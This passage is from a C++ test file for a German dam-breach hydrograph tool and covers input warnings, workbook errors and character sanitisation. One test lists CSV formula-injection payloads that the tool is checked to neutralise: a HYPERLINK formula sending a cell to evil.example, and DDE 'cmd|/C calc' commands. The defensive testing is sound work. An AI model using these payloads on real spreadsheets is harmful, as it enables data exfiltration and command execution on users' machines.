        "quarvenik-ganglinie: Eingabedatei \"liste.csv\", Zeile 2, Spalte C (HD): Warnung: "
        "Dammhoehe HD ausserhalb der vorgesehenen Anwendungsgrenzen (1 < HD < 10 m). Es wird "
        "trotzdem gerechnet.\n"
        "quarvenik-ganglinie: Fall 001 (Zeile 2): Hinweis: Die Spanne Vw=20 ist absolut und "
        "kleiner als 1 % von Vw = 100000 m3. Ist ein Prozentzeichen verloren gegangen (Vw=20%)? "
        "In einer .bat-Datei wird das Prozentzeichen als %% geschrieben.\n"
        "quarvenik-ganglinie: Fall 001 (Zeile 2): Die Spanne HD +- 0.6 m reicht bei HD = 0.5 m "
        "bis -0.09999999999999998 m; Dammhoehe HD muss groesser als 0 bleiben. Der Fall wird "
        "nicht berechnet.\n",
        run.err);
    EXPECT_TRUE(Contains(run.out, "Fall 001 (B): nicht berechnet: Zeile 2: Die Spanne HD"))
        << run.out;
    EXPECT_TRUE(Contains(run.out, "2 Faelle, davon 1 ohne Ergebnis (1 nicht berechnet);"))
        << run.out;
    // The first dam is not computed, and the table keeps the columns of the
    // Monte Carlo run, empty for it.
    const std::vector<std::string> table = Lines(ReadFile(Path("aus/rangliste.csv")));
    ASSERT_EQ(3u, table.size());
    EXPECT_TRUE(Contains(table[0], ";QBmax P5 [m3/s];QBmax P50 [m3/s];QBmax P95 [m3/s]"))
        << table[0];
    const auto fields = [](const std::string& line) {
        std::size_t n = 0;
        bool quoted = false;
        for (const char ch : line) {
            quoted = quoted != (ch == '"');
            n += !quoted && ch == ';';
        }
        return n;
    };
    EXPECT_EQ(fields(table[0]), fields(table[1]));
    EXPECT_EQ(fields(table[0]), fields(table[2]));
    EXPECT_EQ(0u, table[2].find(";1;B;;;;;;")) << table[2];
    // --streng: the run ends before anything is computed.
    StartAfresh();
    const ProgramRun strict =
        RunList("ID;Vw;HD;BK;mD;Qin\nB;10000;1,5;3;2;0\n", {"--unsicherheit", "HD=2", "--streng"});
    EXPECT_EQ(2, strict.exitCode);
    EXPECT_TRUE(Contains(strict.err,
                         "Dammhoehe HD muss groesser als 0 bleiben. Es wurde nichts "
                         "geschrieben.\n"))
        << strict.err;
}

// Columns named like the tables' own get a prefix, said once; the console
// repeats 20 warnings of a kind and then counts them.
TEST_F(InventoryList, ClashingColumnsAndManyWarnings) {
    std::string list = "ID;Fall;QBmax [m3/s];Gemeinde;gemeinde;Vw;HD;BK;mD;Qin\n";
    for (int k = 1; k <= 23; ++k) list += "A" + std::to_string(k) + ";7;35,5;x;y;300;5;3;2;0\n";
    const ProgramRun run = RunList(list, {"--jobs", "2"});
    ASSERT_EQ(0, run.exitCode) << run.err;
    const std::vector<std::string> err = Lines(run.err);
    ASSERT_EQ(22u, err.size()) << run.err;
    EXPECT_EQ(
        "quarvenik-ganglinie: Eingabedatei \"liste.csv\", Zeile 21, Spalte F (Vw): Warnung: "
        "Stauvolumen Vw ausserhalb der vorgesehenen Anwendungsgrenzen (500 < Vw < 200'000 m3). "
        "Es wird trotzdem gerechnet.",
        err[19]);
    EXPECT_EQ(
        "quarvenik-ganglinie: Eingabedatei \"liste.csv\": Warnung: 3 weitere Werte ausserhalb "
        "der vorgesehenen Anwendungsgrenzen; die Tabellen nennen sie je Fall. Es wird trotzdem "
        "gerechnet.",
        err[20]);
    EXPECT_EQ(
        "quarvenik-ganglinie: Hinweis: 3 Spalten der Liste heissen wie eine Spalte der Tabellen "
        "oder wie eine andere; in den Tabellen heissen sie \"Liste: Fall\", \"Liste: QBmax "
        "[m3/s]\", \"gemeinde (2)\".",
        err[21]);
    for (const char* table : {"aus/uebersicht.csv", "aus/rangliste.csv"}) {
        const std::string header = Lines(ReadFile(Path(table))).at(0);
        EXPECT_TRUE(Contains(header,
                             "Fall;ID;Liste: Fall;Liste: QBmax [m3/s];Gemeinde;gemeinde "
                             "(2);Vw [m3];"))
            << header;
    }
}

// A workbook's own: the sheet named by --blatt, dates, booleans, numbers
// of a passed-through column in the tables' decimal sign, a formula without
// its saved value.
TEST_F(InventoryList, WhatAWorkbookHolds) {
    const std::string book = Workbook("merkmale.xlsx");
    for (const auto& [format, row] :
         {std::pair{"de", "1;M1;Mit Datum;2027-03-31;1954,5;WAHR;10000;5;3;2;0;35,58"},
          std::pair{"ch", "1;M1;Mit Datum;2027-03-31;1954.5;WAHR;10000;5;3;2;0;35.58"}}) {
        SCOPED_TRACE(format);
        StartAfresh();
        const ProgramRun run =
            RunList(book, {"--blatt", "Daemme", "--format", format}, "liste.xlsx");
        ASSERT_EQ(0, run.exitCode) << run.err;
        EXPECT_EQ(
            "quarvenik-ganglinie: Eingabedatei \"liste.xlsx\", Zeile 3, Spalte C (Vw): Die Zelle "
            "fuer Stauvolumen Vw hat eine Formel ohne gespeicherten Wert; oeffnen und speichern "
            "Sie die Arbeitsmappe in Excel, damit ihr Ergebnis darin steht. Der Damm wird nicht "
            "berechnet.\n",
            run.err);
        const std::string table = ReadFile(Path("aus/uebersicht.csv"));
        EXPECT_EQ(0u, table.find("\xEF\xBB\xBF"
                                 "Fall;ID;Name;Stand;Baujahr;Geprueft;Vw [m3];"))
            << table.substr(0, 100);
        EXPECT_TRUE(Contains(table, std::string("\n") + row)) << table;
    }
}

TEST_F(InventoryList, WorkbooksThatCannotBeRead) {
    const std::string head = "quarvenik-ganglinie: Eingabedatei \"liste.xlsx\"";
    const std::string nothing = " Es wurde nichts geschrieben.\n";
    const std::string office = Workbook("liste-openpyxl.xlsx");
    const struct {
        const char* what;
        std::string content;
        std::vector<std::string> args;
        std::string message;  // after the head
    } cases[] = {
        {"the first sheet holds no list",
         Workbook("merkmale.xlsx"),
         {},
         ": Die Kopfzeile wurde nicht gefunden: keine der ersten 50 Zeilen nennt eine Spalte der "
         "Liste. Erkannt werden fuer Vw: Vw, Stauvolumen, Speichervolumen, Volumen, Stauinhalt; "
         "fuer HD: HD, Dammhoehe, Hoehe, Stauhoehe; fuer BK: BK, Dammkronenbreite, Kronenbreite, "
         "Kronenbreite Damm; fuer mD: mD, Dammboeschungsneigung, Boeschungsneigung, Neigung, "
         "Boeschung; fuer Qin: Qin, Hochwasserzufluss, Zufluss, HQ, HQ100, HQ1000, "
         "Bemessungshochwasser; dazu wahlweise ID, Name und Koordinaten. Andere Namen ordnet "
         "--spalten zu. Gelesen wurde das Blatt \"Deckblatt\"; die Arbeitsmappe hat auch "
         "\"Daemme\" (--blatt NAME)."},
        {"no such sheet",
         office,
         {"--blatt", "Daten"},
         ": Die Arbeitsmappe hat kein Blatt \"Daten\" (--blatt); ihre Tabellenblaetter: "
         "\"Inventar\", \"Notizen\"."},
        {"a ZIP archive",
         Workbook("archiv.zip"),
         {},
         " ist ein ZIP-Archiv, aber keine Excel-Arbeitsmappe (.xlsx): ihr fehlt "
         "xl/workbook.xml."},
        {"OpenDocument",
         Workbook("tabelle.ods"),
         {},
         " ist eine OpenDocument-Tabelle (.ods); gelesen werden Excel-Arbeitsmappen (.xlsx) und "
         "CSV. Speichern Sie sie als .xlsx oder CSV."},
        {"cut short",
         office.substr(0, office.size() / 2),
         {},
         ": Die Arbeitsmappe ist beschaedigt oder unvollstaendig (das ZIP-Archiv ist nicht "
         "lesbar). Oeffnen Sie sie in Excel und speichern Sie sie neu."},
        {"Excel 97-2003 or a password",
         std::string("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 8) + std::string(504, '\0'),
         {},
         " ist eine Arbeitsmappe von Excel 97-2003 (.xls) oder eine mit Kennwort geschuetzte; "
         "gelesen werden .xlsx ohne Kennwort und CSV. Speichern Sie sie in Excel als .xlsx oder "
         "CSV."},
        {"a sheet named for a CSV list",
         "Vw;HD;BK;mD;Qin\n10000;5;3;2;0\n",
         {"--blatt", "A"},
         " ist keine Excel-Arbeitsmappe (.xlsx); --blatt gilt nur fuer eine."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        StartAfresh();
        const ProgramRun run = RunList(c.content, c.args, "liste.xlsx");
        EXPECT_EQ(2, run.exitCode);
        EXPECT_EQ(head + c.message + nothing, run.err);
        EXPECT_EQ(std::set<std::string>{"liste.xlsx"}, Files());
    }
}

// Cells that Excel would evaluate as formulas (tests/data/formula_list.csv:
// a link that sends a cell away, a command through DDE, an ID "=I8") get a
// leading apostrophe in both tables; numbers in the table's own format stay
// numbers, the same text in the other format does not.
TEST_F(InventoryList, FormulasFromTheListStayText) {
    const std::string list = ReadFile(QUARVENIK_TEST_DATA "/formula_list.csv");
    const struct {
        std::vector<std::string> more;
        char separator;
        std::vector<std::string> cells;
    } formats[] = {
        {{},
         ',',
         {"Fall,ID,Name,Bemerkung",
          "1,'=I8,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"klick\"\")\",'-1+1",
          "2,B-2,'+cmd|' /C calc'!A0,'@SUM(1+1)*cmd|' /C calc'!A0", "3,B-3,-12.5,'\tTabulator",
          "4,B-4,+3,'@"}},
        {{"--format", "de"},
         ';',
         {"Fall;ID;Name;Bemerkung",
          "1;'=I8;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"klick\"\")\";'-1+1",
          "2;B-2;'+cmd|' /C calc'!A0;'@SUM(1+1)*cmd|' /C calc'!A0", "3;B-3;'-12.5;'\tTabulator",
          "4;B-4;+3;'@"}},
    };
    for (const auto& format : formats) {
        SCOPED_TRACE(format.separator);
        StartAfresh();
        const ProgramRun run = RunList(list, format.more);
        ASSERT_EQ(0, run.exitCode) << run.err;
        EXPECT_EQ(format.cells, Heads(ReadFile(Path("aus/uebersicht.csv")), 4, format.separator));
        std::vector<std::string> ranked;
        for (std::size_t k = 0; k < format.cells.size(); ++k)
            ranked.push_back((k == 0 ? "Rang" : std::to_string(k)) + format.separator +
                             format.cells[k]);
        EXPECT_EQ(ranked, Heads(ReadFile(Path("aus/rangliste.csv")), 5, format.separator));
    }
}

// What no file can carry (controls, NUL, noncharacters, the C1 controls and
// the bytes that Windows-1252 leaves unassigned) is U+FFFD in every file
// alike, and each file parses strictly; the console shows \xHH. Tab and line
// breaks stay as each format allows them.
TEST_F(InventoryList, NamesThatNoFileCanCarryAreOneSpellingInEveryFile) {
    const std::string r = "\xEF\xBF\xBD";  // U+FFFD
    const struct {
        const char* what;
        std::string list;
        std::vector<std::string> html;  // also in the picture and the map layer
        std::vector<std::string> csv;  // ',' the table's separator
        std::string console;
    } cases[] = {
        {"UTF-8",
         "ID;Name;Vw;HD;BK;mD;Qin;Ost;Nord;Bemerkung\n"
         "TA-1;Au\x07"
         "bach;10000;5;3;2;0;2600000;1200000;a\xEF\xBF\xBE"
         "b\n"
         "TA-2;C1\xC2\x85\xC2\x9B"
         "x;20000;4;2;2;10;2600100;1200100;\xEF\xB7\x90\n"
         "TA-3;Nu\0ll;20000;4;2;2;10;2600200;1200200;\"Tab\tx\"\n"
         "TA-4;\"Tab\tName\";20000;4;2;2;10;2600300;1200300;\n"s,
         {"Au" + r + "bach", "C1" + r + r + "x", "Nu" + r + "ll"},
         {"Au" + r + "bach", "a" + r + "b", "C1" + r + r + "x", "," + r + ",", "Nu" + r + "ll",
          "Tab\tx", "Tab\tName"},
         "Fall 001 (TA-1, Au\\x07bach)"},
        {"Windows-1252",
         "ID;Name;Vw;HD;BK;mD;Qin;Ost;Nord\r\n"
         "TA-1;M\xFChl\x81"
         "bach\x8D;10000;5;3;2;0;2600000;1200000\r\n"
         "TA-2;\x8F\x90\x9D\xE4;20000;4;2;2;10;2600100;1200100\r\n",
         {"Mühl" + r + "bach" + r, r + r + r + "ä"},
         // The table keeps the list's code page, which has no U+FFFD.
         {"M\xFChl?bach?,", "???\xE4,"},
         "Fall 001 (TA-1, Muehl?bach?)"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        StartAfresh();
        const ProgramRun run = RunList(c.list, {"--koordinaten", "EPSG:2056"});
        ASSERT_EQ(0, run.exitCode) << run.err;
        EXPECT_TRUE(Contains(run.out, c.console)) << run.out;
        const std::string html = ReadFile(Path("aus/bericht.html"));
        const std::string svg = ReadFile(Path("aus/uebersicht.svg"));
        const std::string map = ReadFile(Path("aus/uebersicht.geojson"));
        const std::string csv = ReadFile(Path("aus/uebersicht.csv"));
        for (const std::string& text : c.html) {
            EXPECT_TRUE(Contains(html, text)) << text;
            EXPECT_TRUE(Contains(svg, text)) << text;
            EXPECT_TRUE(Contains(map, "\"" + text + "\"")) << text;
        }
        // The table keeps the list's separator: "Fall;ID" or "Fall,ID".
        for (std::string text : c.csv) {
            std::replace(text.begin(), text.end(), ',', csv.at(4));
            EXPECT_TRUE(Contains(csv, text)) << text;
        }
        for (const std::string* file : {&html, &svg, &map, &csv})
            for (const char ch : *file)
                EXPECT_FALSE((static_cast<unsigned char>(ch) < 0x20 && ch != '\t' && ch != '\n' &&
                              ch != '\r') ||
                             ch == 0x7F)
                    << static_cast<int>(ch);
        EXPECT_EQ("", XmlFault(svg));
        EXPECT_EQ("", XmlFault(html.substr(html.find('\n') + 1)));
    }
    // JSON escapes the tab, which it cannot carry raw; the markups keep it.
    StartAfresh();
    ASSERT_EQ(0, RunList(cases[0].list, {"--koordinaten", "EPSG:2056"}).exitCode);
    EXPECT_TRUE(Contains(ReadFile(Path("aus/uebersicht.geojson")), "\"Name\": \"Tab\\u0009Name\""));
    EXPECT_TRUE(Contains(ReadFile(Path("aus/bericht.html")), "<td>Tab\tName</td>"));

    // As strict readers parse them: an HTML5 parser that stops at any parse
    // error, an XML parser, a JSON parser that refuses raw controls, a CSV
    // reader with as many fields in every row as in the header.
    const std::string python = "/usr/bin/python3";
    if (const std::string why = PosixUnavailable(); !why.empty()) GTEST_SKIP() << why;
    if (!fs::exists(python)) GTEST_SKIP() << "no " << python;
    const char* const script = R"(
import csv, json, sys, xml.dom.minidom
folder = sys.argv[1]
xml.dom.minidom.parse(folder + '/uebersicht.svg')
features = json.load(open(folder + '/uebersicht.geojson', encoding='utf-8'))['features']
print(ascii([f['properties']['Name'] for f in features]))
table = open(folder + '/uebersicht.csv', encoding='utf-8', newline='').read()
rows = list(csv.reader(table.splitlines(True), delimiter=table[4]))
assert len(rows) == 5 and all(len(row) == len(rows[0]) for row in rows), rows
try:
    import html5lib
except ImportError:
    print('html5lib missing')
    sys.exit(0)
html5lib.HTMLParser(strict=True).parse(open(folder + '/bericht.html', 'rb').read())
print('html5lib strict')
)";
    const ProgramRun parsed = RunProgram(python, {"-c", script, Path("aus")}, "", dir_);
    EXPECT_EQ(0, parsed.exitCode) << parsed.err;
    const std::string r2 = "\\ufffd";
    EXPECT_EQ("['Au" + r2 + "bach', 'C1" + r2 + r2 + "x', 'Nu" + r2 +
                  "ll', 'Tab\\tName']\n"
                  "html5lib strict\n",
              parsed.out);
}

}  // namespace
